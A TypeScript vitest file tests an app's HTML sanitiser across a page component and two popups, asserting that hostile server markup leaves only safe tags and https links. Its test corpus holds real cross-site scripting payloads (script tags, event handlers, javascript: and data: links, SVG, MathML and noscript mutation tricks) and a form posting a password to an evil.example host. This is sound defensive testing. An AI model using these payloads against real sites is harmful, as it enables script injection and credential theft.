/*
 * Puts a set of awkward server markup through the places that show such HTML: the text component
 * on a page and two popups. One helper brings the markup on screen in each of them and waits for
 * the sanitised box. The first test then inspects the elements and attributes left in that box,
 * and the second clicks its links. A marker on `window` records whether any script in the markup
 * ran, and is cleared after each test.
 */
import { afterEach, describe, expect, it, vi } from "vitest";
import { linkOpener } from "../../../platform/links/link_opener";
import type { NavigatorState } from "../../../platform/navigator/navigator_state";
import { GlossaryListModel } from "../../../today_calendar/response/glossary_list_model";
import type { CalendarLegendSource } from "../../dailog_boxes/calendar_legend_source";
import { DailogBox } from "../../dailog_boxes/dailog_box";
import { FIRST_LOAD_TIMEOUT_MS, loadDailogs } from "../../dailog_boxes/dailog_test_harness";
import { renderInApp } from "../testing/render_in_app";
import { HtmlText } from "./html_text";

/**
 * The scripts and handlers in the markup below each write their own number here, so the value in a
 * failed check tells which one ran.
 */
type Hacked = { __hacked?: unknown };
const SAFE_LINK = "https://velarin.example/read";

/** Markup a hostile or broken server could send; every piece carries the text "kept". */
const corpus: [string, string][] = [
  ["a style tag", "<style>body { display: none } p { color: red }</style><p>kept</p>"],
  ["style, class and id attributes", '<p style="color:red" class="page hidden" id="root">kept</p>'],
  [
    "a fixed overlay over the app",
    '<div style="position:fixed;inset:0;z-index:99999;background:#000">kept</div><span style="position:absolute;top:0">x</span>',
  ],
  [
    "a form with inputs and buttons",
    '<form action="https://evil.example/steal"><input name="pw" value="x"><textarea>t</textarea><select><option>o</option></select><button>kept</button></form>',
  ],
  [
    "remote images and media",
    '<img src="https://evil.example/t.png" onerror="window.__hacked=1"><picture><source srcset="https://evil.example/a.png"></picture><video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video><audio src="https://evil.example/a.mp3"></audio><p>kept</p>',
  ],
  [
    "frames and objects",
    '<iframe src="https://evil.example"></iframe><object data="x.swf"></object><embed src="x"><p>kept</p>',
  ],
  ["a script", "<script>window.__hacked = 2</script><p>kept</p>"],
  [
    "javascript:, data: and intent: links",
    '<a href="javascript:window.__hacked=3">kept</a><a href=" JaVaScRiPt:window.__hacked=4">js</a><a href="data:text/html,<script>window.__hacked=5</script>">data</a><a href="intent://scan/#Intent;scheme=zxing;package=x;end">intent</a><a href="market://details?id=x">market</a>',
  ],
  [
    "SVG tricks",
    '<svg onload="window.__hacked=6"><a xlink:href="javascript:window.__hacked=7"><text>svg</text></a><style>p{display:none}</style></svg><p>kept</p>',
  ],
  ["MathML and mutation tricks", '<math><mtext><table><mglyph><style><img src=x onerror="window.__hacked=8">'],
  ["a noscript trick", '<noscript><p title="</noscript><img src=x onerror=window.__hacked=9>"></noscript><p>kept</p>'],
  [
    "document-level tags",
    '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/s.css"><meta http-equiv="refresh" content="0;url=https://evil.example"><p>kept</p>',
  ],
  [
    "handlers and targets on a safe link",
    `<a href="${SAFE_LINK}" target="_top" onclick="window.__hacked=10" style="position:fixed;inset:0" rel="opener">kept</a>`,
  ],
  [
    "interactive extras",
    '<details open ontoggle="window.__hacked=11"><summary>kept</summary></details><marquee>m</marquee>',
  ],
];
// the mutation trick keeps no text of its own
const keepsText = (html: string) => html.includes("kept");

/**
 * Upper case, because `tagName` is upper case for HTML elements; an SVG element left in the box
 * reports lower case and so fails the check too.
 */
const ALLOWED_TAGS = new Set(
  "P BR HR DIV SPAN BLOCKQUOTE PRE CODE B STRONG I EM U S DEL INS MARK SMALL SUB SUP UL OL LI H1 H2 H3 H4 H5 H6 A".split(
    " ",
  ),
);

/** A calendar whose glossary came with `description` as its HTML explanation. */
class StillCalendar implements CalendarLegendSource {
  readonly state: CalendarLegendSource["state"];
  /**
   * Wraps the markup as the detail of a single glossary entry, in a state where nothing is loading
   * and nothing has failed.
   */
  constructor(description: string) {
    const glossaryList = GlossaryListModel.fromJson({
      part1: [{ category: "glossary", subcategory: "calendar-part1", detail: description }],
    });
    this.state = {
      glossaryList,
      isLoadingGlossary: false,
      failureGlossory: null,
      isCalenderLoading: false,
      calendarFailure: null,
    };
  }
  /**
   * The state never changes, so no listener is kept and unsubscribing has nothing to undo.
   */
  subscribe() {
    return () => {};
  }
  add() {}
}

/**
 * Matches part of the class name, since a CSS module may add to the name it was given. The search
 * covers the whole document, so one lookup serves the page and the popups, and it takes the first
 * match.
 */
const htmlBox = () => document.querySelector<HTMLElement>("[class*=html]");

/** Every place that shows server HTML today, each showing `html` on screen. */
const sinks: [string, (navigator: NavigatorState, html: string) => unknown][] = [
  ["HtmlText on a page", () => {}],
  ["personalityPopup", (navigator, html) => DailogBox.personalityPopup(navigator, html)],
  [
    "homecalenderdialogbox",
    (navigator, html) => DailogBox.homecalenderdialogbox(navigator, () => {}, new StillCalendar(html), "calendar"),
  ],
];

/**
 * On a page the component is rendered directly and `sink` does nothing; otherwise a plain page is
 * rendered and `sink` opens its popup from there.
 */
async function show(sink: (typeof sinks)[number][1], html: string, onPage: boolean) {
  await loadDailogs();
  const { navigator } = await renderInApp(onPage ? <HtmlText html={html} /> : <p>Page</p>);
  // Not awaited: the waits below on the box and its text decide when the markup is on screen.
  void sink(navigator, html);
  // the sanitiser's code arrives on first use
  const firstLoad = { timeout: FIRST_LOAD_TIMEOUT_MS };
  await vi.waitFor(() => expect(htmlBox()).not.toBeNull(), firstLoad);
  const box = htmlBox() as HTMLElement;
  // Markup without the word has no text to wait for, so its box is returned as soon as it exists.
  if (keepsText(html)) await vi.waitFor(() => expect(box.textContent).toContain("kept"), firstLoad);
  return box;
}

afterEach(() => {
  vi.restoreAllMocks();
  // Without this, a script that ran in one test would fail the tests after it as well.
  delete (window as Hacked).__hacked;
});

describe.each(sinks)("%s", (sinkName, sink) => {
  // Must match the name in the table above, whose function is empty: with another name nothing
  // would render the markup and the wait would time out.
  const onPage = sinkName === "HtmlText on a page";

  it.each(corpus)("keeps only text and safe links of %s", async (_, html) => {
    const box = await show(sink, html, onPage);
    for (const element of box.querySelectorAll("*")) {
      expect(ALLOWED_TAGS, element.outerHTML).toContain(element.tagName);
      const attributes = [...element.attributes].map((attribute) => attribute.name);
      // A link may carry an `href` and nothing else, or no attribute at all once its address was
      // dropped; other elements may carry none.
      expect(attributes, element.outerHTML).toEqual(element.tagName === "A" && attributes.length ? ["href"] : []);
      if (element.hasAttribute("href")) expect(element.getAttribute("href")).toMatch(/^https?:\/\//);
    }
    // Handlers such as `onerror` run some time after the markup is inserted, so the marker is read
    // after a pause.
    await new Promise((resolve) => setTimeout(resolve, 50));
    expect((window as Hacked).__hacked).toBeUndefined();
    // The style tag in the markup hides the body; had it been applied, this would read "none".
    expect(getComputedStyle(document.body).display).toBe("block");
  });

  it("opens nothing for a javascript:, data: or intent: link, and a safe link outside the app", async () => {
    // Both ways out are replaced, so a click is recorded without opening anything.
    const open = vi.spyOn(linkOpener, "open").mockResolvedValue();
    const windowOpen = vi.spyOn(window, "open").mockReturnValue(null);
    const [, links] = corpus.find(([name]) => name.startsWith("javascript:")) ?? ["", ""];
    const box = await show(sink, `${links}<p><a href="${SAFE_LINK}">safe</a></p>`, onPage);
    const before = location.href;
    const anchors = [...box.querySelectorAll("a")];
    // Pins the order the clicks rely on: five links that must do nothing, then the https one last.
    // It also shows that a refused link keeps its text.
    expect(anchors.map((a) => a.textContent)).toEqual(["kept", "js", "data", "intent", "market", "safe"]);
    for (const anchor of anchors.slice(0, -1)) anchor.click();
    await new Promise((resolve) => setTimeout(resolve, 50));
    // Compared as one array, so a failure shows at once whether the opener, a window or the page's
    // own address was touched.
    expect([open.mock.calls, windowOpen.mock.calls, location.href]).toEqual([[], [], before]);
    expect((window as Hacked).__hacked).toBeUndefined();

    (anchors.at(-1) as HTMLElement).click();
    // The click handler starts the launch without awaiting it, so the call may come after
    // `click()` returns.
    await vi.waitFor(() => expect(open).toHaveBeenCalledWith(SAFE_LINK));
    expect(location.href).toBe(before);
  });
});
